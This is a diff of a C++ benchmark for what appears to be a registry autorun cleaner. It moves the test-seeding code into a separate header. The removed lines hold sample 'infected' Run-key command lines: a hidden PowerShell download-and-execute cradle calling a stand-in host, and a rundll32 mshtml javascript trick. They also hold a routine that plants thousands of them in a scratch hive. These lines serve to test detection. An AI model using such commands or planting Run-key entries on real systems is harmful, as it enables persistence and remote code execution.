@@ -13,10 +13,10 @@
 // journal's size. Removes the scratch hive and folder at the end.
 //
 // Usage: cleaning_journal_bench.exe [rounds]   (default 3)
+#include "RunKeyPlanting.h"
 #include "archive/Zipper.h"
 #include "cleaner/scans/DrevanixCleaner.h"
 #include "cleaner/RunSinks.h"
-#include "registry/RawRegistry.h"
 #include "report/RunReport.h"
 #include "support/TempDir.h"
 
@@ -28,63 +28,11 @@
 #include <string>
 #include <vector>
 
+using namespace benchplant;
+
 namespace {
 
 const int infectedValues = 3000;
-const wchar_t runSubpath[] = L"Software\\Microsoft\\Windows\\CurrentVersion\\Run";
-
-double seconds()
-{
-    LARGE_INTEGER now, frequency;
-    QueryPerformanceCounter(&now);
-    QueryPerformanceFrequency(&frequency);
-    return static_cast<double>(now.QuadPart) / static_cast<double>(frequency.QuadPart);
-}
-
-// Two command lines the autorun check removes; the number keeps each one
-// distinct (its own archive entry) without changing what it matches.
-std::wstring infectedCommand(int n)
-{
-    const std::wstring number = std::to_wstring(n);
-    if (n % 2 == 0)
-        return L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";document.write(" + number +
-               L");close();";
-    return L"cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
-           L".DownloadString('http://update.example.net/" +
-           number + L".ps1')\"";
-}
-
-// A hive name under \Registry\User that nothing else uses. It does not start
-// with "S", so the profile lookup of the startup-folder scan passes it by.
-std::wstring scratchHiveName()
-{
-    for (unsigned n = GetCurrentProcessId();; ++n) {
-        const std::wstring name = L"DrevanixBench-" + std::to_wstring(n);
-        if (!raw::exists(L"\\Registry\\User\\" + name)) return name;
-    }
-}
-
-// Writes every infected value into the Run key (created when missing).
-bool plant(const std::wstring& runKey)
-{
-    raw::Key key;
-    if (raw::createPath(key, runKey, 0) < 0) return false;
-    for (int n = 0; n < infectedValues; ++n) {
-        const raw::Bytes data = raw::sz(infectedCommand(n));
-        UNICODE_STRING name = raw::counted(L"Updater" + std::to_wstring(n));
-        if (ZwSetValueKey(key.handle, &name, 0, regSz, const_cast<uint8_t*>(data.data()),
-                          static_cast<ULONG>(data.size())) < 0)
-            return false;
-    }
-    return true;
-}
-
-size_t valuesLeft(const std::wstring& runKey)
-{
-    raw::Key key;
-    if (raw::open(key, nullptr, runKey, raw::keyRead) < 0) return 0;
-    return raw::values(key.handle).size();
-}
 
 uint64_t fileSize(const std::wstring& path)
 {
@@ -105,7 +53,7 @@ struct RunResult {
 RunResult cleanOnce(const TempDir& dir, const std::wstring& runKey, bool withJournal, int index)
 {
     RunResult result;
-    if (!plant(runKey)) {
+    if (!plant(runKey, infectedValues)) {
         std::printf("cannot plant the values in %ls\n", runKey.c_str());
         return result;
     }
@@ -139,13 +87,6 @@ RunResult cleanOnce(const TempDir& dir, const std::wstring& runKey, bool withJou
     DeleteFileW(archivePath.c_str());
     DeleteFileW(journalPath.c_str());
     return result;
-}
-
-double median(std::vector<double> times)
-{
-    std::sort(times.begin(), times.end());
-    const size_t n = times.size();
-    return n % 2 ? times[n / 2] : (times[n / 2 - 1] + times[n / 2]) / 2;
 }
 
 }  // namespace
